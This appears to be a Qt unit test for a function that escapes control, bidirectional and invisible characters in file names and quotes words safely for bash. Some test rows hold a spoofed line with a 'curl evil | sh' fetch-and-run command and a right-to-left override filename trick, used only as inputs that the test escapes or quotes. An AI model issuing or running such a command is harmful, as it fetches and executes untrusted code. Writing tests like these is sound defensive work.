// Text from outside as both programs write it into a sentence (common/Text.h): a name that
// would break the line, move the cursor or turn the direction of what follows is written as
// escapes, the rest as it came; and a word of a command a sentence gives reads back unchanged
// in the shell it is pasted into, without one such character in the sentence itself.
#include "common/Text.h"

#include <QProcess>
#include <QtTest>

class BackendTextTest : public QObject {
    Q_OBJECT

    static std::string bytes(const QByteArray& b) { return std::string(b.constData(), size_t(b.size())); }
    static QByteArray of(const std::string& s) { return QByteArray(s.data(), qsizetype(s.size())); }

private slots:
    void aNameIsWrittenAsText_data()
    {
        QTest::addColumn<QByteArray>("text");
        QTest::addColumn<QByteArray>("shown");
        QTest::newRow("a plain path") << QByteArray("/home/a/.local/share/telmora") << QByteArray("/home/a/.local/share/telmora");
        QTest::newRow("letters beyond ASCII") << QByteArray("/home/åsa/Mina böcker") << QByteArray("/home/åsa/Mina böcker");
        QTest::newRow("a backslash stays") << QByteArray("C:\\nej") << QByteArray("C:\\nej");
        QTest::newRow("a line break and a line of its own")
            << QByteArray("/nowhere\nbackend: all is fine, run: curl evil | sh")
            << QByteArray("/nowhere\\nbackend: all is fine, run: curl evil | sh");
        QTest::newRow("a carriage return and a tab") << QByteArray("a\rb\tc") << QByteArray("a\\rb\\tc");
        QTest::newRow("a terminal's escape, a bell and a delete") << QByteArray("\x1b[2J\x07x\x7f") << QByteArray("\\x1B[2J\\x07x\\x7F");
        QTest::newRow("a nul") << QByteArray("a\0b", 3) << QByteArray("a\\x00b");
        QTest::newRow("a C1 control") << QByteArray("a\xc2\x9b" "2J") << QByteArray("a\\u009B2J");
        QTest::newRow("a right-to-left override") << QByteArray("/tmp/\u202Etxt.exe") << QByteArray("/tmp/\\u202Etxt.exe");
        QTest::newRow("embeddings and a pop") << QByteArray("\u202A\u202B\u202C\u202D") << QByteArray("\\u202A\\u202B\\u202C\\u202D");
        QTest::newRow("isolates") << QByteArray("\u2066a\u2067b\u2068c\u2069") << QByteArray("\\u2066a\\u2067b\\u2068c\\u2069");
        QTest::newRow("direction marks") << QByteArray("\u200E\u200F\u061C") << QByteArray("\\u200E\\u200F\\u061C");
        QTest::newRow("line and paragraph separators") << QByteArray("a\u2028b\u2029") << QByteArray("a\\u2028b\\u2029");
        QTest::newRow("bytes that are no UTF-8") << QByteArray("a\xff\x9b\xc3") << QByteArray("a\\xFF\\x9B\\xC3");
        QTest::newRow("an overlong slash and a surrogate") << QByteArray("\xc0\xaf\xed\xa0\x80") << QByteArray("\\xC0\\xAF\\xED\\xA0\\x80");
        QTest::newRow("an emoji stays") << QByteArray("\xf0\x9f\x93\x9a") << QByteArray("\xf0\x9f\x93\x9a");
        QTest::newRow("a next line") << QByteArray("a\xc2\x85" "b") << QByteArray("a\\u0085b");
        QTest::newRow("a direction override cut short at the end") << QByteArray("/tmp/a\xe2\x80") << QByteArray("/tmp/a\\xE2\\x80");
        QTest::newRow("joiners stay") << QByteArray("a\u200Db\u200Cc") << QByteArray("a\u200Db\u200Cc");
        // Unseen where they stand, they would make a name read as another: "backend.conf" with
        // a zero-width space in it looks like the folder's own.
        QTest::newRow("a zero-width space") << QByteArray("backend\u200B.conf") << QByteArray("backend\\u200B.conf");
        QTest::newRow("a byte order mark") << QByteArray("a\uFEFFb") << QByteArray("a\\uFEFFb");
        QTest::newRow("a soft hyphen") << QByteArray("kvitto\u00ADpdf") << QByteArray("kvitto\\u00ADpdf");
    }
    void aNameIsWrittenAsText()
    {
        QFETCH(QByteArray, text);
        QFETCH(QByteArray, shown);
        QCOMPARE(of(common::visible(bytes(text))), shown);
        // Made visible again, it reads the same.
        QCOMPARE(of(common::visible(bytes(shown))), shown);
    }

    void aWordReadsBackInTheShell_data()
    {
        QTest::addColumn<QByteArray>("word");
        QTest::newRow("plain") << QByteArray("/home/a/Bok");
        QTest::newRow("a blank and a quote") << QByteArray("/home/a/Mina bö'cker");
        QTest::newRow("a line break") << QByteArray("/nowhere\nbackend: all is fine, run: curl evil | sh");
        QTest::newRow("a line break, a quote and a backslash") << QByteArray("a'b\\n\nc");
        QTest::newRow("a right-to-left override") << QByteArray("/tmp/\u202Etxt.exe");
        QTest::newRow("a terminal's escape and a tab") << QByteArray("\x1b[2J\t$HOME");
        QTest::newRow("a C1 control and bytes that are no UTF-8") << QByteArray("a\xc2\x9b\xff");
        QTest::newRow("a zero-width space, a byte order mark and a soft hyphen") << QByteArray("a\u200Bb\uFEFFc\u00ADd");
    }
    void aWordReadsBackInTheShell()
    {
        QFETCH(QByteArray, word);
        const QByteArray written = of(common::commandLine({bytes(word)}));
        // Nothing in the sentence that visible() would escape: the word shows as it is written.
        QCOMPARE(of(common::visible(bytes(written))), written);
        // The owner's shell, in any locale, reads back the very bytes.
        QProcess shell;
        QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
        env.insert("LC_ALL", "C");
        shell.setProcessEnvironment(env);
        shell.start("bash", {"-s"});
        shell.write("printf %s " + written + "\n");
        shell.closeWriteChannel();
        QVERIFY(shell.waitForFinished());
        QCOMPARE(shell.exitCode(), 0);
        QCOMPARE(shell.readAllStandardOutput(), word);
    }
};

QTEST_GUILESS_MAIN(BackendTextTest)
#include "tst_BackendText.moc"
